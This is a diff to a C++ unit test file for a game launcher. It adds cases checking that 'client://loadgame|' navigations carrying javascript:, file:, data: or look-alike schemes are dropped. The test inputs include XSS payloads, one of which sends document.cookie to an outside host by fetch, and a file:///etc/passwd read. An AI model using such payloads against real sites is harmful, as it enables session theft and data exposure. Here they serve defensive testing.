@@ -80,16 +80,15 @@ TEST(BeforeNavigate, EachChannelReactsOnlyToItsOwnPattern) {
       {"17: never open mode", 17, game + "&openmode=1", false, "", false, false},
       {"other: the scheme marker hands over the rest", 989, start, true, game, true, true},
       {"other: any first character", 989, "Xlient://loadgame|" + game, true, game, true, true},
-      {"other: marker not at the start still cuts at 19", 989, "http://p/?u=client://loadgame|x",
-       true, std::string("http://p/?u=client://loadgame|x").substr(18), true, true},
+      {"other: marker not at the start still cuts at 19", 989,
+       "https://p.example/http://h/g?u=client://loadgame|x", true,
+       "http://h/g?u=client://loadgame|x", true, true},
       {"other: both markers follow the scheme rule", 989, start + "&openmode=1", true,
        game + "&openmode=1", true, true},
       {"other: open mode hands over the whole address", 989, game + "&openmode=1", true,
        game + "&openmode=1", false, true},
       {"other: the client marker means nothing", 989, game + "&client=pc", false, "", false, false},
       {"test mode follows the other channels", 0, start, true, game, true, true},
-      {"an address of exactly the prefix gives an empty game address", 989,
-       "client://loadgame|", true, "", true, true},
       {"the blank page matches nothing", 989, "about:blank", false, "", false, false},
   };
   for (const Rule& r : rules) {
@@ -110,6 +109,38 @@ TEST(BeforeNavigate, EachChannelReactsOnlyToItsOwnPattern) {
       EXPECT_EQ(load->method, "POST") << r.why;
       EXPECT_NE(load->headers.find("Content-Type"), std::string::npos) << r.why;
     }
+  }
+}
+
+// A game start the game window would not load changes nothing but the
+// navigation itself, which goes nowhere: the player stays on the portal.
+TEST(BeforeNavigate, AGameStartWithoutAGameAddressIsDropped) {
+  const struct {
+    const char* why;
+    std::int32_t channel;
+    std::string url;
+  } cases[] = {
+      {"script in the game's origin", 989,
+       "client://loadgame|javascript:fetch('http://other/?'+document.cookie)"},
+      {"script, capitals", 989, "client://loadgame|JavaScript:alert(1)"},
+      {"a blank in front hides the scheme from a prefix test", 989,
+       "client://loadgame| javascript:alert(1)"},
+      {"a local file", 989, "client://loadgame|file:///etc/passwd"},
+      {"a page made by the portal", 989, "client://loadgame|data:text/html,<script>x()</script>"},
+      {"an address of exactly the prefix gives an empty game address", 989, "client://loadgame|"},
+      {"an http look-alike", 989, "client://loadgame|httpx://h/"},
+      {"open mode on a script", 989, "javascript:alert(1)//openmode=1"},
+      {"17's marker on a script", 17, "javascript:alert(1)//client=pc"},
+      {"1's short code on a script", 1, "javascript:zarvok()"},
+  };
+  for (const auto& c : cases) {
+    Started s(c.channel);
+    EXPECT_TRUE(s.Portal(c.url, "a=1")) << c.why;
+    EXPECT_FALSE(GameHandedOff) << c.why;
+    EXPECT_TRUE(s.d.launcher->visible) << c.why;
+    EXPECT_FALSE(s.d.game->visible) << c.why;
+    EXPECT_EQ(s.GameLoad(), nullptr) << c.why;
+    EXPECT_EQ(s.LauncherBlanks(), 0) << c.why;
   }
 }
 
@@ -221,6 +252,8 @@ TEST(NavigateComplete, AReachedGameAddressIsHandedOverAsAPlainAddress) {
        true},
       {"other: the scheme marker", 989, "xlient://loadgame|http://h/g", "http://h/g", true},
       {"other: open mode only before navigation", 989, "http://h/?openmode=1", "", false},
+      {"other: a reached script address is not handed", 989,
+       "http://p.example/?u=client://loadgame|javascript:alert(1)", "", false},
   };
   for (const auto& c : cases) {
     Started s(c.channel);
